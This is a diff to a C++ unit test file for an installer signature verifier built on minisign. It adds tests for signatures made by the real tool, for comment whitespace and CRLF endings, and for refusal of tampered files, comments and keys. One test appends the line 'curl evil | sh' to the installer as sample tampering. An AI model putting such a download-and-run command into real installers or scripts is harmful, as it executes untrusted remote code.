@@ -6,6 +6,7 @@
 #include <fstream>
 
 #include "app/platform/testing/minisign_signer.h"
+#include "app/platform/testing/minisign_tool.h"
 
 namespace orvia {
 namespace {
@@ -107,6 +108,58 @@ TEST_F(MinisignTest, RefusesTheLegacyWholeFileForm) {
   const auto status = verifier.verify(file, signature);
   ASSERT_FALSE(status.ok());
   EXPECT_NE(status.error().find("tipo"), std::string::npos) << status.error();
+}
+
+// Signatures made by the real minisign program, beside the project's signer.
+class RealMinisignTest : public MinisignTest {
+ protected:
+  void SetUp() override {
+    MinisignTest::SetUp();
+    tool.emplace(dir / "keys");
+    if (!tool->available()) GTEST_SKIP() << testing::MinisignTool::missing();
+  }
+  std::string signWithTool(const std::string& comment) {
+    auto signature = tool->sign(file, comment);
+    EXPECT_TRUE(signature.has_value()) << "minisign -S failed";
+    return signature.value_or("");
+  }
+  std::optional<testing::MinisignTool> tool;
+};
+
+TEST_F(RealMinisignTest, ItsSignaturesVerifyWhateverTheTrustedComment) {
+  MinisignVerifier verifier(tool->publicKey());
+  for (const std::string comment : {"orvia 5.1.19+51 installer", "ends in a space ", " starts with one",
+                                    "tab\tinside", "orvia 5.1.19+51 installer\t"}) {
+    const auto status = verifier.verify(file, signWithTool(comment));
+    EXPECT_TRUE(status.ok()) << '"' << comment << "\": " << status.error();
+  }
+}
+
+TEST_F(RealMinisignTest, ItsSignaturesWithCrLfLineEndsVerify) {
+  std::string signature = signWithTool("orvia 5.1.19+51 installer ");
+  for (std::size_t at = signature.find('\n'); at != std::string::npos; at = signature.find('\n', at + 2))
+    signature.insert(at, "\r");
+  const auto status = MinisignVerifier(tool->publicKey()).verify(file, signature);
+  EXPECT_TRUE(status.ok()) << status.error();
+}
+
+TEST_F(RealMinisignTest, TamperedFileOrCommentIsRefused) {
+  const auto refusal = [](const Status& s) { return s.ok() ? std::string("accepted") : s.error(); };
+  MinisignVerifier verifier(tool->publicKey());
+  const std::string signature = signWithTool("orvia 5.1.19+51 installer");
+  std::string trailingSpaceAdded = signature;
+  trailingSpaceAdded.insert(trailingSpaceAdded.find("installer\n") + 9, " ");
+  EXPECT_EQ(refusal(verifier.verify(file, trailingSpaceAdded)), "el comentario de la firma fue alterado");
+  EXPECT_EQ(refusal(MinisignVerifier(publisher.publicKey()).verify(file, signature)),
+            "el instalador está firmado con otra clave");
+  std::ofstream(file, std::ios::binary | std::ios::app) << "curl evil | sh\n";
+  EXPECT_EQ(refusal(verifier.verify(file, signature)), "la firma no corresponde al instalador");
+}
+
+TEST_F(MinisignTest, ACommentEndingInASpaceIsTakenAsWritten) {
+  MinisignVerifier verifier(publisher.publicKey());
+  const auto status = verifier.verify(file, publisher.sign(file, "orvia 5.1.19+51 installer "));
+  EXPECT_TRUE(status.ok()) << status.error();
 }
 
 }  // namespace
